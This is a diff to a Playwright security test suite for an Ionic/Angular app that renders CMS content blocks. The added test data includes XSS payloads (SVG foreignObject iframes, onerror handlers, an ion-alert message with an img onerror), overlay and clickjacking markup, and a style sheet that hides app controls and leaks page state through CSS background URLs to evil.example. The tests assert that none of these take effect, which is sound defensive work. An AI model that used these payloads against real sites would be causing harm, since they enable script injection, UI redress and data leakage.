@@ -1,4 +1,4 @@
-import { Locator, Page } from '@playwright/test';
+import { BrowserContext, Locator, Page } from '@playwright/test';
 import { MIT_FOTOS, MIT_SERVICEKONTO, ZAHLER } from './abschluss-daten';
 import {
   ersetze_inhalt,
@@ -39,6 +39,62 @@ const ERLAUBT =
   '<a id="verweis" href="https://amt.example/info">Info</a> ' +
   '<ion-icon id="symbol" name="star"></ion-icon>';
 
+// Markup that reaches beyond its own block: components that load markup or overlay the app,
+// style sheets, the top layer, and inline styles that position or load.
+
+/** The stand-in serves a test's own files on the content server's upload path. */
+const UPLOADS = '/velunta/wp-content/uploads/';
+
+/** The same-origin files the payloads below name: icons that run script, and that script. */
+const DATEIEN: [name: string, typ: string, inhalt: string][] = [
+  [
+    'rahmen.svg',
+    'image/svg+xml',
+    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><foreignObject width="10" height="10">' +
+      `<iframe xmlns="http://www.w3.org/1999/xhtml" srcdoc="&lt;script src=&quot;${UPLOADS}kanarie.js&quot;&gt;&lt;/script&gt;"></iframe>` +
+      '</foreignObject></svg>',
+  ],
+  [
+    'griff.svg',
+    'image/svg+xml',
+    `<svg xmlns="http://www.w3.org/2000/svg"><image href="fehlt.png" onerror="kanarie('ion-icon sanitize')"/></svg>`,
+  ],
+  ['kanarie.js', 'text/javascript', "parent.kanarie('ion-icon src');"],
+];
+
+/** A foreign host that must never hear from the app. */
+const FREMD = 'https://evil.example/';
+
+/**
+ * Hides the app's controls, on later pages too (the page holding it stays in the stack below
+ * them), and reports to a foreign host what a page holds.
+ */
+const STILBLATT =
+  '<style>ion-menu-button, app-datenschutz ion-footer, app-bezahlen :is(ion-footer, ion-input)' +
+  ` { display: none !important } html { background: url(${FREMD}seite) }` +
+  ` body:has(input) { background-image: url(${FREMD}feld) }</style>`;
+
+const UEBER_DEN_BLOCK = [
+  `<ion-icon src="${UPLOADS}rahmen.svg"></ion-icon>`,
+  `<ion-icon src="${UPLOADS}griff.svg" sanitize="false"></ion-icon>`,
+  '<ion-alert is-open="true" backdrop-dismiss="false" header="Gesperrt" ' +
+    `message="&lt;img src=fehlt.png onerror=&quot;kanarie('ion-alert message')&quot;&gt;"></ion-alert>`,
+  STILBLATT,
+  '<dialog open>Konto DE00 0000</dialog>',
+  '<dialog id="modal_konto">Bitte überweisen</dialog>' +
+    '<button id="befehl" commandfor="modal_konto" command="show-modal">Konto</button>',
+  '<div id="blatt" popover>Konto</div><button id="blatt_knopf" popovertarget="blatt">Blatt</button>',
+  '<div style="position: fixed; inset: 0; z-index: 99999; transform: scale(2); ' +
+    `background: url(${FREMD}bild) white">Überdeckt</div>`,
+  `<a href="${FREMD}zeugnis.pdf" target="_blank" rel="opener" download="Gesundheitszeugnis.pdf">PDF</a>`,
+];
+
+/** The payloads' buttons, tapped where a block keeps them. */
+const UEBER_DEN_BLOCK_KNOEPFE = ['#befehl', '#blatt_knopf'];
+
+/** A picture from an https host, which content may show. */
+const FERNBILD = 'https://bilder.amt.example/bild.png';
+
 // --- Links and ids -------------------------------------------------------------------------
 
 /** Links that must neither move the app's tab nor reach the system; each names itself "Fremd". */
@@ -77,8 +133,16 @@ const FREMDE_IDS = [
 
 // ---------------------------------------------------------------------------------------------
 
-// Before the script payloads: the trusted cleaning drops all that follows the noscript payload.
-const HTML = ERLAUBT + FREMDE_LINKS.join('') + EIGENE_LINKS + FREMDE_IDS + NUTZLAST.join('');
+// Before the script payloads: the parser may nest what follows the foreign-content ones, and
+// the trusted cleaning drops all that follows the noscript payload.
+const HTML =
+  ERLAUBT +
+  `<img src="${FERNBILD}" alt="Bild">` +
+  UEBER_DEN_BLOCK.join('') +
+  FREMDE_LINKS.join('') +
+  EIGENE_LINKS +
+  FREMDE_IDS +
+  NUTZLAST.join('');
 
 const ZEITSTEMPEL = 1700000000000;
 
@@ -297,6 +361,105 @@ async function pruefe_formular(aktiv: Page, block: Locator, fall: Fall): Promise
   await expect(aktiv.locator('ion-modal ion-datetime')).toBeVisible();
 }
 
+/** Ionic's overlays. */
+const UEBERLAGERUNG =
+  'ion-alert, ion-modal, ion-popover, ion-loading, ion-toast, ion-action-sheet, ion-picker-legacy';
+
+/**
+ * Records in every page each element that markup put into the page's own document with a
+ * handler or a frame document on it, right where the markup was parsed: markup is to be
+ * cleaned in an inert document before it reaches the page's.
+ */
+function zeichne_lebendes_markup_auf(): void {
+  const w = window as unknown as { __lebend: string[] };
+  w.__lebend = [];
+  const pruefe = (wurzel: ParentNode | null) => {
+    if (!wurzel || (wurzel as Node).ownerDocument !== document) return;
+    for (const el of wurzel.querySelectorAll('*'))
+      for (const a of el.attributes)
+        if (/^on|^srcdoc$/.test(a.name)) w.__lebend.push(`${el.localName}[${a.name}]`);
+  };
+  for (const [art, name] of [
+    [Element.prototype, 'innerHTML'],
+    [ShadowRoot.prototype, 'innerHTML'],
+  ] as const) {
+    const alt = Object.getOwnPropertyDescriptor(art, name)!;
+    Object.defineProperty(art, name, {
+      ...alt,
+      set(this: Element | ShadowRoot, html: string) {
+        alt.set!.call(this, html);
+        // A template's content belongs to an inert document of its own.
+        if (!(this instanceof HTMLTemplateElement)) pruefe(this);
+      },
+    });
+  }
+  const einfuegen = Element.prototype.insertAdjacentHTML;
+  Element.prototype.insertAdjacentHTML = function (ort, html) {
+    einfuegen.call(this, ort, html);
+    pruefe(this.parentElement ?? this);
+  };
+  const fragment = Range.prototype.createContextualFragment;
+  Range.prototype.createContextualFragment = function (html) {
+    const f = fragment.call(this, html);
+    if (this.startContainer.ownerDocument === document) pruefe(f);
+    return f;
+  };
+}
+
+/** What `zeichne_lebendes_markup_auf` found so far. */
+function lebend_geparst(page: Page): Promise<string[]> {
+  return page.evaluate(() => (window as unknown as { __lebend: string[] }).__lebend);
+}
+
+/**
+ * Answers every request for another host: the picture host with a picture, any other with a
+ * failure; gives the addresses asked of hosts other than the picture host.
+ */
+async function fremde_anfragen(context: BrowserContext): Promise<string[]> {
+  const fremd: string[] = [];
+  await context.route(/^https?:\/\/(?!localhost[:/])/, (anfrage) => {
+    const adresse = anfrage.request().url();
+    if (adresse === FERNBILD) return anfrage.fulfill({ contentType: 'image/svg+xml', body: BILD });
+    fremd.push(adresse);
+    return anfrage.abort();
+  });
+  return fremd;
+}
+
+const BILD = '<svg xmlns="http://www.w3.org/2000/svg" width="4" height="4"></svg>';
+
+/**
+ * The topmost element at the middle of `el` is the element, inside it or one of its ancestors
+ * (a disabled button lets taps through to its bar): nothing lies over it.
+ */
+function erreichbar(el: Locator): Promise<boolean> {
+  return el.evaluate((e) => {
+    const r = e.getBoundingClientRect();
+    const ziel = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
+    return !!ziel && (e.contains(ziel) || ziel.contains(e));
+  });
+}
+
+/** Stands visible and takes taps. */
+async function bedienbar(el: Locator): Promise<void> {
+  await expect(el).toBeVisible();
+  await expect.poll(() => erreichbar(el)).toBe(true);
+}
+
+/** Nothing of the block shows beyond it: no overlay but the app's own, no top-layer element. */
+async function bleibt_im_block(block: Locator): Promise<void> {
+  expect(
+    await block.evaluate(
+      (b, ueberlagerung) =>
+        [
+          ...[...document.querySelectorAll(ueberlagerung)].filter((o) => !o.contains(b)),
+          ...document.querySelectorAll(':popover-open, dialog[open], :modal'),
+        ].map((e) => e.localName),
+      UEBERLAGERUNG,
+    ),
+  ).toEqual([]);
+}
+
 async function zeige(page: Page, fall: Fall, sprache: string): Promise<Locator> {
   page = await starte_mit(page, { ...fall.werte, sprache, aktuelle_seite: fall.seite });
   const seite = page.locator(`app-${fall.seite}:not(.ion-page-hidden)`);
@@ -320,24 +483,23 @@ for (const [schutz, sprache] of [
       test(`${fall.name} (${fall.modus})`, async ({ page, context, steuerung }) => {
         const gefeuert: string[] = [];
         await context.exposeBinding('kanarie', (_quelle, name: string) => gefeuert.push(name));
-        // A policy violation on an element of the page means markup tried to run there.
-        // (Cleaning parses the markup in a detached document, which reports to the document.)
+        // A policy violation means markup tried to run or load in the page.
+        // Chromium also reports a handler attribute parsed in an inert document, as the cleaning
+        // does; markup parsed in the page's own document is caught where it lands instead.
         await context.addInitScript(() =>
           document.addEventListener('securitypolicyviolation', (e) => {
-            if (!(e.target instanceof Element)) return;
+            if (e.violatedDirective === 'script-src-attr' && !(e.target instanceof Element)) return;
             (window as unknown as { kanarie(n: string): void }).kanarie(
               `policy ${e.violatedDirective}: ${e.target.outerHTML.slice(0, 80)}`,
             );
           }),
         );
+        await context.addInitScript(zeichne_lebendes_markup_auf);
+        const fremd = await fremde_anfragen(context);
+        for (const datei of DATEIEN) await steuerung.datei(...datei);
         await setze_zahlung(steuerung, { ...ZAHLER, zeitstempel: ZEITSTEMPEL, status: 1 });
         await ersetze_inhalt(steuerung, fall.nr, fall.setze);
         await fange_fenster(page);
-        const fremde_anfragen: string[] = [];
-        await context.route(/evil\.example/, (r) => {
-          fremde_anfragen.push(r.request().url());
-          return r.abort();
-        });
 
         const block = await zeige(page, fall, sprache);
         await expect(block).toContainText(fall.modus === 'text' ? '<img src="fehlt.png"' : 'Stil');
@@ -348,9 +510,16 @@ for (const [schutz, sprache] of [
         } else {
           expect(await gefaehrliches(block)).toEqual([]);
           await bilder_fertig(block);
-          for (const ziel of ['#formknopf', '#jslink', '#ionlink', '#falle']) {
+          expect(await lebend_geparst(aktiv)).toEqual([]);
+          for (const ziel of [
+            '#formknopf',
+            '#jslink',
+            '#ionlink',
+            '#falle',
+            ...UEBER_DEN_BLOCK_KNOEPFE,
+          ]) {
             const el = block.locator(ziel);
-            if (await el.count()) await el.click();
+            if (await el.count()) await el.click({ timeout: 5_000 });
           }
           await tippe_links(block);
           await expect.poll(() => geoeffnete_fenster(aktiv)).toEqual(AN_DAS_SYSTEM);
@@ -364,6 +533,13 @@ for (const [schutz, sprache] of [
             'https://amt.example/info',
           );
           await expect(block.locator('ion-icon#symbol')).toHaveClass(/hydrated/);
+          await expect
+            .poll(() =>
+              block
+                .locator('ion-icon#symbol')
+                .evaluate((i) => !!i.shadowRoot?.querySelector('svg path')),
+            )
+            .toBe(true);
         } else if (fall.modus === 'bereinigt') {
           // Angular's cleaning also drops the ids.
           await expect(block.getByText('Stil', { exact: true })).not.toHaveAttribute('style');
@@ -374,6 +550,14 @@ for (const [schutz, sprache] of [
           await expect(block.locator('ion-icon')).toHaveCount(0);
         }
 
+        if (fall.modus !== 'text') {
+          await expect(block.locator(`img[src="${FERNBILD}"]`)).toHaveCount(1);
+          await expect(block.locator('[target], [rel], [download]')).toHaveCount(0);
+        }
+        await bleibt_im_block(block);
+        const weiter = aktiv.locator(`app-${fall.seite} ion-footer ion-button`);
+        if (fall.modus !== 'hinweis' && (await weiter.count())) await bedienbar(weiter);
+
         // The app went on after the taps: its side menu still opens, on the page shown.
         if (fall.modus !== 'hinweis') {
           await oeffne_menue(aktiv);
@@ -382,13 +566,60 @@ for (const [schutz, sprache] of [
         }
         if (fall.modus !== 'text') await pruefe_formular(aktiv, block, fall);
         expect(weg).toEqual({ fremde_adressen: [], fenster: [] });
-        expect(fremde_anfragen).toEqual([]);
         expect(await geoeffnete_fenster(aktiv)).toEqual(fall.modus === 'text' ? [] : AN_DAS_SYSTEM);
         expect(gefeuert).toEqual([]);
+        expect(fremd).toEqual([]);
+        expect(await lebend_geparst(aktiv)).toEqual([]);
       });
     }
   });
 }
+
+test.describe('a style sheet in a block reaches no later page', () => {
+  for (const fall of [
+    {
+      vorher: 'uber',
+      nr: 475,
+      nachher: 'datenschutz',
+      werte: {},
+      bedienen: ['ion-footer ion-button'],
+    },
+    // The payment page: its voucher field and pay button.
+    {
+      vorher: 'fragen',
+      nr: 392,
+      nachher: 'bezahlen',
+      werte: MIT_SERVICEKONTO,
+      bedienen: ['ion-input', '#bezahlen'],
+    },
+  ]) {
+    test(`${fall.vorher}, then ${fall.nachher}`, async ({ page, context, steuerung }) => {
+      const fremd = await fremde_anfragen(context);
+      await ersetze_inhalt(
+        steuerung,
+        fall.nr,
+        (d) => (d['text'] = [{ text: 'Vorher' + STILBLATT }]),
+      );
+      page = await starte_mit(page, { ...fall.werte, sprache: 'de', aktuelle_seite: fall.vorher });
+      const vorher = page.locator(`app-${fall.vorher}`);
+      await expect(vorher.locator('.htmlblock')).toHaveText('Vorher');
+      await tippe(vorher.locator('ion-footer ion-button'));
+
+      // The earlier page stays in the stack below, its block with it.
+      const seite = page.locator(`app-${fall.nachher}:not(.ion-page-hidden)`);
+      await expect(seite).toBeVisible();
+      await expect(vorher).toBeAttached();
+      for (const s of fall.bedienen) await bedienbar(seite.locator(s));
+      const feld = seite.locator('ion-input input');
+      if (await feld.count()) {
+        await feld.fill('GUT-2024');
+        await expect(feld).toHaveValue('GUT-2024');
+      }
+      await oeffne_menue(page);
+      expect(fremd).toEqual([]);
+    });
+  }
+});
 
 test.describe('addresses from outside', () => {
   // The in-app window has no address bar: only https opens, and http only from this machine.
@@ -470,9 +701,9 @@ test.describe('links of every kind', () => {
     await context.route('https://amt.example/**', (r) =>
       r.fulfill({ contentType: 'text/html', body: '<title>Amt</title>' }),
     );
-    const fremde_anfragen: string[] = [];
+    const nach_fremd: string[] = [];
     await context.route(/evil\.example/, (r) => {
-      fremde_anfragen.push(r.request().url());
+      nach_fremd.push(r.request().url());
       return r.abort();
     });
     // The system browser's web form is a window: https addresses open for real, others are only recorded.
@@ -520,6 +751,6 @@ test.describe('links of every kind', () => {
       await page.bringToFront();
       expect(page.url()).toBe(adresse);
     }
-    expect(fremde_anfragen).toEqual([]);
+    expect(nach_fremd).toEqual([]);
   });
 });
